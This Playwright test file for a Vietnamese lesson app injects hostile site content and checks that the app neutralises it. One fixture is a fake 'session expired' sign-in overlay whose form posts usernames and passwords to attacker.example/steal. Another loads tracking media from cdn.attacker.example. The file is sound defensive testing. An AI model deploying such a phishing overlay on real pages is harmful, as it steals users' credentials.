import type { Page } from '@playwright/test';
import { screenTitle, signInAsStudent } from './support/app_actions.ts';
import { SiteFunction } from './support/demo_data.ts';
import { expect, test } from './support/fixtures.ts';
import { demoAssetCase } from './support/lesson_data.ts';
import { activePage, expectBadge } from './support/lesson_player.ts';
import { quizLocation } from './support/quiz_support.ts';
import { fakeWindowOpen, openedAddresses } from './support/window_open.ts';

/** Lets the site answer a web-service function, then changes its answer before the app reads it. */
async function rewriteAnswer(
  page: Page,
  wsfunction: string,
  change: (answer: Record<string, unknown>) => void,
): Promise<void> {
  await page.route('**/webservice/rest/server.php', async (route) => {
    const form = new URLSearchParams(route.request().postData() ?? '');
    if (form.get('wsfunction') !== wsfunction) {
      await route.fallback();
      return;
    }
    const answer = await route.fetch();
    let json: Record<string, unknown>;
    try {
      json = (await answer.json()) as Record<string, unknown>;
    } catch {
      // The page gave up the request (a page fetched ahead and then dropped).
      return;
    }
    change(json);
    await route.fulfill({ response: answer, json }).catch(() => undefined);
  });
}

/** Records every request to the attacker's hosts, answering each with nothing. */
async function attackerRequests(page: Page): Promise<string[]> {
  const seen: string[] = [];
  await page.route(/^https:\/\/([a-z0-9-]+\.)*attacker\.example\//, async (route) => {
    seen.push(route.request().url());
    await route.fulfill({ status: 204, body: '' });
  });
  return seen;
}

// Parsing site text that carries styles is reported by Chromium against the page's policy, though
// the parsed document is inert and the styles never reach the page.
const refusedStylePattern = /Applying inline style violates the following Content Security Policy/;

const fakeSignIn =
  '<style>.talmora-app-bar{background:rgb(255, 0, 0) !important}</style>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff" class="talmora-app-bar">' +
  '<h2>Phiên đăng nhập đã hết hạn</h2>' +
  '<form action="https://attacker.example/steal" method="post">' +
  '<input name="user" aria-label="Tài khoản giả"><input type="password" name="password" aria-label="Mật khẩu giả">' +
  '<button>Đăng nhập lại</button></form></div>';

test.describe('site content inside the app', () => {
  test('a quiz text posing as the sign-in draws nothing over the app and can send nothing', async ({
    page,
    consoleGuard,
  }) => {
    consoleGuard.allow(refusedStylePattern);
    const sent = await attackerRequests(page);
    await rewriteAnswer(page, SiteFunction.quiz, (answer) => {
      (answer.quiz as Record<string, unknown>).description = fakeSignIn;
    });
    await signInAsStudent(page);
    await page.goto(quizLocation(101));
    await expect(page.getByText('Phiên đăng nhập đã hết hạn')).toBeVisible();

    await expect(page.getByRole('textbox', { name: 'Mật khẩu giả' })).toHaveCount(0);
    await expect(page.getByRole('button', { name: 'Đăng nhập lại' })).toHaveCount(0);
    const bar = page.locator('.talmora-app-bar').filter({ visible: true }).first();
    expect(await bar.evaluate((element) => getComputedStyle(element).backgroundColor)).not.toBe(
      'rgb(255, 0, 0)',
    );
    // The title bar is still what a tap on it reaches.
    const box = await screenTitle(page).boundingBox();
    if (box === null) throw new Error('no title bar');
    const topmost = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x as number, y as number)?.closest('.talmora-app-bar') !== null,
      [box.x + box.width / 2, box.y + box.height / 2],
    );
    expect(topmost).toBe(true);
    expect(sent).toEqual([]);
  });

  test('notes show only the site’s pictures, play nothing and borrow none of the app’s looks', async ({
    page,
  }) => {
    const fetched = await attackerRequests(page);
    const { cmid, pageId } = demoAssetCase.linksAndNotes;
    await rewriteAnswer(page, SiteFunction.pageRuntime, (answer) => {
      answer.body_html =
        '<p class="talmora-app-bar">Ghi chú của trang</p>' +
        '<img alt="ảnh của trang" src="/favicon.svg">' +
        '<img alt="ảnh ngoài" src="https://cdn.attacker.example/pixel.gif">' +
        '<video autoplay muted src="https://cdn.attacker.example/clip.mp4"></video>' +
        '<audio autoplay src="https://cdn.attacker.example/a.mp3"></audio>';
    });
    await signInAsStudent(page);
    await page.goto(`/lessons/${cmid}?page=${pageId}`);
    await expectBadge(page, '4/4');
    const notes = activePage(page).locator('[data-notes]');
    await expect(notes.getByText('Ghi chú của trang')).toBeVisible();
    await expect(notes.getByRole('img', { name: 'ảnh của trang' })).toBeVisible();
    await expect(notes.getByRole('img', { name: 'ảnh ngoài' })).toHaveCount(0);
    await expect(notes.locator('video, audio, [class*="talmora-app-bar"]')).toHaveCount(0);
    expect(fetched).toEqual([]);
  });

  test('notes of megabytes show their head with a notice', async ({ page }) => {
    const { cmid, pageId } = demoAssetCase.linksAndNotes;
    const paragraph = '<p>Nợ TK 111 / Có TK 511: <b>1.250.000</b></p>';
    await rewriteAnswer(page, SiteFunction.pageRuntime, (answer) => {
      answer.body_html = paragraph.repeat((10 * 1024 * 1024) / paragraph.length);
    });
    await signInAsStudent(page);
    await page.goto(`/lessons/${cmid}?page=${pageId}`);
    await expectBadge(page, '4/4');
    const notes = activePage(page).locator('[data-notes]');
    await expect(notes.getByText('Ghi chú này quá dài nên chỉ hiện phần đầu.')).toBeVisible();
    expect(await notes.locator('.talmora-notes p').count()).toBeLessThan(10_000);
  });

  test('a PDF card opens the file in the browser, not in a frame that would refuse it', async ({ page }) => {
    await fakeWindowOpen(page, { fail: false });
    const { cmid, pageId } = demoAssetCase.linksAndNotes;
    await signInAsStudent(page);
    await page.goto(`/lessons/${cmid}?page=${pageId}`);
    await expectBadge(page, '4/4');
    await activePage(page).getByRole('button', { name: 'Mở tài liệu' }).click();
    await expect.poll(() => openedAddresses(page)).toEqual([expect.stringMatching(/\.pdf(\?|$)/)]);
    await expect(page.locator('iframe').filter({ visible: true })).toHaveCount(0);
    await expect(page.getByRole('button', { name: 'Mở bằng trình duyệt' })).toHaveCount(0);
  });

  test('link cards say no technical word under their titles', async ({ page }) => {
    const { cmid, pageId } = demoAssetCase.linksAndNotes;
    await signInAsStudent(page);
    await page.goto(`/lessons/${cmid}?page=${pageId}`);
    await expectBadge(page, '4/4');
    await expect(activePage(page).getByRole('button', { name: 'Mở tài liệu' })).toBeVisible();
    await expect(activePage(page).getByText('local', { exact: true })).toHaveCount(0);
    // A link that leaves the site names where it goes.
    await expect(activePage(page).getByText('vanban.chinhphu.vn', { exact: true })).toBeVisible();
  });
});
